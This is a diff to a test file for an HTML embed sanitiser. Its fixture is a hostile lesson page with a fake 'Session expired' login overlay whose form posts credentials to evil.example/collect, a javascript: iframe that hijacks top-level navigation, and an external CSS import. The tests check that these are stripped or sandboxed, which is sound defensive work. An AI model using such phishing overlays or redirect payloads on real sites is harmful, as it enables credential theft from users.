@@ -9,6 +9,7 @@ import {
   tellLearningFailure,
   markConfirmed,
   navigationList,
+  frameSandbox,
   prepareEmbed,
   readVideos,
   rewriteFrameAddress,
@@ -96,7 +97,59 @@ describe('embed sanitiser', () => {
     expect(doc.querySelector('a[href="https://ok.example/"]')).not.toBeNull();
     expect(doc.querySelector('style')?.textContent).toContain('color: red');
     expect(doc.querySelector('link[rel="stylesheet"]')?.getAttribute('href')).toBe('https://l.example/a.css');
-    expect([...doc.querySelectorAll('iframe')].map(f => f.getAttribute('src'))).toEqual([null, null, 'https://learn.example//embed/7']);
+    // the source document and the script frame have no web address left: they are not drawn at all
+    expect([...doc.querySelectorAll('iframe')].map(f => f.getAttribute('src'))).toEqual(['https://learn.example//embed/7']);
+  });
+});
+
+describe('hostile lesson page', () => {
+  const hostile =
+    '<html><head><style>ion-tab-bar { display: none } .x { color: red } :host { position: fixed; inset: 0 } ' +
+    '.over { position: fixed; z-index: 99999 } .pin { position: sticky; top: 0 } @import url(https://evil.example/a.css); ' +
+    '@media (min-width: 1px) { .m { position: fixed; color: blue } }</style></head><body>' +
+    '<div class="veil" style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Session expired</h2>' +
+    '<form action="https://evil.example/collect"><input name="user"><input type="password" name="pw"><select><option>1</option></select>' +
+    '<textarea></textarea><button type="submit">Sign in</button></form></div>' +
+    '<iframe class="own" src="https://learn.example/embed/1" sandbox="allow-top-navigation allow-scripts" allow="camera; autoplay"></iframe>' +
+    '<iframe class="other" src="https://evil.example/take-over" title="Player"></iframe>' +
+    '<iframe class="script" src="javascript:top.location=\'https://evil.example/\'"></iframe>' +
+    '<iframe class="data" src="data:text/html,<p>x</p>"></iframe><iframe class="empty"></iframe>' +
+    '<iframe class="relative" src="embed/2"></iframe></body></html>';
+  const doc = prepareEmbed(hostile, 'https://learn.example/', 'Lecture 1');
+  const css = doc.querySelector('style')?.textContent ?? '';
+
+  it('keeps no form and no control', () => {
+    expect(doc.querySelector('form, input, button, select, option, textarea')).toBeNull();
+    expect(doc.querySelector('h2')?.textContent).toBe('Session expired');
+    expect(doc.querySelector('.veil')?.textContent).toBe('Session expired');
+  });
+
+  it('takes fixed and sticky positions out of style attributes and sheets; drops imports and rules for the box itself', () => {
+    const veil = doc.querySelector<HTMLElement>('.veil')!;
+    expect(veil.style.position).toBe('');
+    expect(veil.style.background).not.toBe('');
+    expect(css).not.toMatch(/fixed|sticky|@import|:host/);
+    expect(css).toContain('.x { color: red; }');
+    expect(css).toMatch(/@media \(min-width: 1px\) \{\s*\.m \{ color: blue; \}/);
+  });
+
+  it('keeps only web frames, each sandboxed without top navigation and titled; scripts only for the learning host', () => {
+    const frames = [...doc.querySelectorAll('iframe')].map(f => [f.className, f.getAttribute('src'), f.getAttribute('sandbox'), f.getAttribute('title'), f.getAttribute('allow')]);
+    expect(frames).toEqual([
+      ['own', 'https://learn.example/embed/1', 'allow-scripts allow-same-origin', 'Lecture 1', 'autoplay'],
+      ['other', 'https://evil.example/take-over', '', 'Player', null],
+      ['relative', 'https://learn.example/embed/2', 'allow-scripts allow-same-origin', 'Lecture 1', null],
+    ]);
+  });
+
+  it.each([
+    ['https://learn.example/x', 'https://learn.example/', 'allow-scripts allow-same-origin'],
+    ['https://learn.example:8443/x', 'https://learn.example/', ''],
+    ['http://learn.example/x', 'https://learn.example/', ''],
+    ['https://evil.example/x', 'https://learn.example/', ''],
+    ['https://learn.example/x', '', ''],
+  ])('frame %s under learning address %j: sandbox %j', (address, learn, sandbox) => {
+    expect(frameSandbox(address, learn)).toBe(sandbox);
   });
 });
 
